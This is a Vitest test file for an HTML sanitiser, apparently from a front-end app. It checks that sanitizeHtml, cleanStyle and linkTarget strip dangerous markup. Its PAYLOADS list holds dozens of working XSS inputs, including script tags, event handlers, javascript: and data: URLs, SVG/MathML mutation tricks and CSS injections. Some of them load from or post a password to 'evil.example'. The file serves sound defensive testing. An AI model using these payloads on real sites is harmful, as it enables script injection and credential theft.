// @vitest-environment jsdom
import { describe, expect, it, vi } from 'vitest'
import { cleanStyle, linkTarget, sanitizeHtml } from './sanitize'

/**
 * A second copy of the tag list, kept apart from `ALLOWED_TAGS` on purpose of comparison: a tag
 * added there is reported by `dangers` as soon as a payload keeps it, until it is added here too.
 */
const SAFE_TAGS = new Set(
  'a abbr article b big blockquote br caption center cite code col colgroup dd del div dl dt em figcaption figure font footer h1 h2 h3 h4 h5 h6 header hr i img ins li mark ol p pre q s section small span strike strong sub sup table tbody td tfoot th thead tr u ul'.split(
    ' ',
  ),
)

/** Parses sanitised markup and lists every way it could still run, load or overlay something. */
function dangers(html: string): string[] {
  // Parsing the output again judges the elements a DOM builds from it, not the look of the string.
  const box = document.createElement('div')
  box.innerHTML = html
  const found: string[] = []
  for (const el of Array.from(box.querySelectorAll('*'))) {
    const tag = el.tagName.toLowerCase()
    if (!SAFE_TAGS.has(tag)) found.push(`tag ${tag}`)
    // An `a` inside `svg` has an allowed tag name, so the tag check passes it; its namespace is
    // what gives it away.
    if (el.namespaceURI !== 'http://www.w3.org/1999/xhtml') found.push(`namespace ${el.namespaceURI}`)
    for (const attr of Array.from(el.attributes)) {
      const name = attr.name.toLowerCase()
      const value = attr.value.trim()
      if (name.startsWith('on')) found.push(`handler ${name}`)
      // `id` and `name` can shadow properties of the document, and `class` could borrow the app's
      // own styles, as the "van-overlay" payload tries.
      if (['id', 'name', 'class', 'target', 'formaction', 'action', 'srcset', 'xlink:href'].includes(name)) {
        found.push(`attribute ${name}`)
      }
      // Just values with a scheme are judged here. A relative address such as "/uploads/a.png" has
      // none and passes.
      if ((name === 'href' || name === 'src') && /^[a-z][a-z0-9+.-]*:/i.test(value)) {
        const ok = /^(https?|tel):/i.test(value) || (tag === 'img' && /^data:image\/(png|jpeg|gif|webp);/i.test(value))
        if (!ok) found.push(`${name} ${value.slice(0, 20)}`)
      }
      if (name === 'style' && /url\(|expression\(|javascript:|behavior|binding|position\s*:\s*fixed/i.test(value)) {
        found.push(`style ${value}`)
      }
    }
  }
  // Returning the findings rather than a boolean lets a failed comparison with `[]` print what was
  // found.
  return found
}

/**
 * One markup string per case; each string also serves as its test's title through `%s`.
 */
const PAYLOADS: string[] = [
  '<script>alert(1)</script>',
  '<SCRIPT SRC=//evil.example/x.js></SCRIPT>',
  '<img src=x onerror=alert(1)>',
  '<img src="x" ONERROR="alert(1)">',
  '<body onload=alert(1)>',
  '<a href="javascript:alert(1)">x</a>',
  '<a href="JaVaScRiPt:alert(1)">x</a>',
  '<a href=" &#14;javascript:alert(1)">x</a>',
  '<a href="jav&#x09;ascript:alert(1)">x</a>',
  '<a href="vbscript:msgbox(1)">x</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
  '<img src="data:text/html,<script>alert(1)</script>">',
  '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">',
  '<a href="intent://scan/#Intent;scheme=zxing;end">x</a>',
  '<a href="file:///etc/passwd">x</a>',
  '<svg onload=alert(1)>',
  '<svg><script>alert(1)</script></svg>',
  '<svg><a xlink:href="javascript:alert(1)"><text x="20" y="20">x</text></a></svg>',
  '<svg><animate onbegin=alert(1) attributeName=x dur=1s>',
  '<svg><foreignObject><img src=x onerror=alert(1)></foreignObject></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
  '<math><mi xlink:href="javascript:alert(1)">x</mi></math>',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<div style="background:url(javascript:alert(1))">x</div>',
  '<div style="width: expression(alert(1))">x</div>',
  '<div style="behavior: url(x.htc)">x</div>',
  '<div style="-moz-binding: url(http://evil.example/x.xml#xss)">x</div>',
  '<div style="background-image: url(https://tracker.example/p.gif)">x</div>',
  '<div style="position:fixed;top:0;left:0;width:100%;height:100%">cover</div>',
  '<style>@import "https://evil.example/x.css"; body{display:none}</style>',
  '<link rel=stylesheet href="https://evil.example/x.css">',
  '<iframe src="https://evil.example"></iframe>',
  '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
  '<object data="https://evil.example/x.swf"></object>',
  '<embed src="https://evil.example/x.swf">',
  '<form action="https://evil.example/steal"><input name=password><button>go</button></form>',
  '<button formaction="javascript:alert(1)">x</button>',
  '<input autofocus onfocus=alert(1)>',
  '<textarea>x</textarea><select><option>x</option></select>',
  '<meta http-equiv="refresh" content="0;url=https://evil.example">',
  '<base href="https://evil.example/">',
  '<details open ontoggle=alert(1)>',
  '<video><source onerror=alert(1)></video>',
  '<audio src=x onerror=alert(1)>',
  '<marquee onstart=alert(1)>x</marquee>',
  '<img src="https://ok.example/a.png" srcset="https://evil.example/b.png 2x">',
  '<a href="https://ok.example" target="_top">x</a>',
  '<img id="cookie" name="body" class="van-overlay" src="https://ok.example/a.png">',
  '<template><img src=x onerror=alert(1)></template>',
  '<p data-x="1" aria-hidden="true">x</p>',
  '<![CDATA[<img src=x onerror=alert(1)>]]>',
  '<!--<img src=x onerror=alert(1)>-->',
  '"><img src=x onerror=alert(1)>',
]

describe('sanitizeHtml', () => {
  // Guards the payload tests below: if `dangers` reported nothing for raw markup, they would pass
  // without proving anything. The five samples reach different checks: handler, address scheme,
  // namespace, style and tag.
  it.each([
    '<img src=x onerror=alert(1)>',
    '<a href="javascript:alert(1)">x</a>',
    '<svg onload=alert(1)>',
    '<div style="position:fixed">x</div>',
    '<iframe src="https://evil.example"></iframe>',
  ])('the checker itself sees the danger of the raw %s', (payload) => {
    expect(dangers(payload)).not.toEqual([])
  })

  it.each(PAYLOADS)('leaves nothing that runs, loads or overlays: %s', (payload) => {
    const out = sanitizeHtml(payload)
    expect(dangers(out)).toEqual([])
    // `dangers` looks at elements and their attributes, so markup left in a comment or as plain
    // text would escape it. This match on the raw string covers those places.
    expect(out).not.toMatch(/<script|onerror|onload|javascript:/i)
  })

  // The comparison is `toContain` because the hooks add attributes of their own: `rel` on links
  // and `loading` on images.
  it.each([
    { name: 'formatting and lists', html: '<p><b>粗体</b> <i>斜</i></p><ul><li>一</li></ul>', keep: '<b>粗体</b>' },
    { name: 'a table', html: '<table><tbody><tr><td colspan="2">格</td></tr></tbody></table>', keep: 'colspan="2"' },
    {
      name: 'an image',
      html: '<img src="https://img.example/a.png" alt="图">',
      keep: 'src="https://img.example/a.png"',
    },
    { name: 'a relative image', html: '<img src="/uploads/a.png">', keep: 'src="/uploads/a.png"' },
    { name: 'a raster data image', html: '<img src="data:image/png;base64,iVBORw0KGgo=">', keep: 'data:image/png' },
    { name: 'a web link', html: '<a href="https://ok.example/x">链接</a>', keep: 'href="https://ok.example/x"' },
    { name: 'a phone link', html: '<a href="tel:13800000000">电话</a>', keep: 'href="tel:13800000000"' },
    {
      name: 'harmless styles',
      html: '<span style="color: red; font-size: 14px">红</span>',
      keep: 'color: red; font-size: 14px',
    },
    { name: 'an old font tag', html: '<font color="#f00" size="3">字</font>', keep: 'color="#f00"' },
  ])('keeps $name', ({ html, keep }) => {
    expect(sanitizeHtml(html)).toContain(keep)
  })

  // `form`, `label` and `button` are not allowed tags, but `KEEP_CONTENT` leaves their text in
  // place when the elements go.
  it('keeps the text of what it removes', () => {
    expect(sanitizeHtml('<form><label>名称</label><button>提交</button></form>')).toContain('提交')
  })

  // Neither `rel` nor `loading` is in `ALLOWED_ATTR`. They appear in the output because the
  // `afterSanitizeAttributes` hook sets them once the attributes have been filtered.
  it('marks links so they never take the app window and images so they load lazily', () => {
    const out = sanitizeHtml('<a href="https://ok.example">x</a><img src="https://ok.example/a.png">')
    expect(out).toContain('rel="noopener noreferrer"')
    expect(out).toContain('loading="lazy"')
  })

  // Of three declarations the second fails on `url(` and the third on its fixed position, leaving
  // "color:blue". An exact comparison works here because the hooks add nothing to a `p`.
  it('drops only the unsafe declarations of a style', () => {
    const out = sanitizeHtml('<p style="color:blue;background:url(https://t.example/p.gif);position:fixed">x</p>')
    expect(out).toBe('<p style="color:blue">x</p>')
  })

  // A value that is not a string is not converted: 42 gives an empty string, not "42".
  it.each([
    { value: null, out: '' },
    { value: undefined, out: '' },
    { value: 42, out: '' },
    { value: '', out: '' },
    { value: '纯文本', out: '纯文本' },
  ])('answers $out for $value', ({ value, out }) => {
    expect(sanitizeHtml(value)).toBe(out)
  })
})

describe('sanitizeHtml without a DOM', () => {
  it('shows the markup as escaped text instead of passing it through', async () => {
    // The module keeps its purifier once built, and the tests above have built it. Without a
    // reset, `getPurifier` would return that instance before looking at `window`, so the import
    // must also come after the stub.
    vi.resetModules()
    vi.stubGlobal('window', undefined)
    try {
      const fresh = await import('./sanitize')
      // Angle brackets become their character codes, 60 and 62; the equals sign and parentheses
      // are not in the escaped set.
      expect(fresh.sanitizeHtml('<img src=x onerror=alert(1)>')).toBe('&#60;img src=x onerror=alert(1)&#62;')
    } finally {
      // Runs even when the assertion fails, so the later tests get their `window` back.
      vi.unstubAllGlobals()
    }
  })
})

describe('cleanStyle', () => {
  // Splitting at semicolons also cuts the data address in two: "background:url(data:image/png"
  // fails on `url(`, and "base64,AAA)" is no declaration. Empty parts from ";;" drop out the same
  // way. A backslash rejects its declaration because CSS escapes can spell a word in disguise:
  // `\65` is the letter e.
  it.each([
    { style: 'color: red', out: 'color: red' },
    { style: 'color:red;;font-weight:bold;', out: 'color:red; font-weight:bold' },
    { style: 'background:url(data:image/png;base64,AAA)', out: '' },
    { style: 'position: sticky; top: 0', out: 'top: 0' },
    { style: 'position: relative', out: 'position: relative' },
    { style: 'color: \\65 xpression(1)', out: '' },
  ])('$style → "$out"', ({ style, out }) => {
    expect(cleanStyle(style)).toBe(out)
  })
})

describe('linkTarget', () => {
  // This check is narrower than the one for markup: a relative address may stay in sanitised HTML,
  // yet gives an empty string here, since it has no http(s) or tel: prefix. Surrounding spaces are
  // trimmed before the test and are absent from the result.
  it.each([
    { href: 'https://ok.example/a', out: 'https://ok.example/a' },
    { href: ' http://ok.example ', out: 'http://ok.example' },
    { href: 'tel:13800000000', out: 'tel:13800000000' },
    { href: 'javascript:alert(1)', out: '' },
    { href: '/pages/index/index', out: '' },
    { href: 'mailto:a@b.c', out: '' },
    { href: null, out: '' },
  ])('$href → "$out"', ({ href, out }) => {
    expect(linkTarget(href)).toBe(out)
  })
})
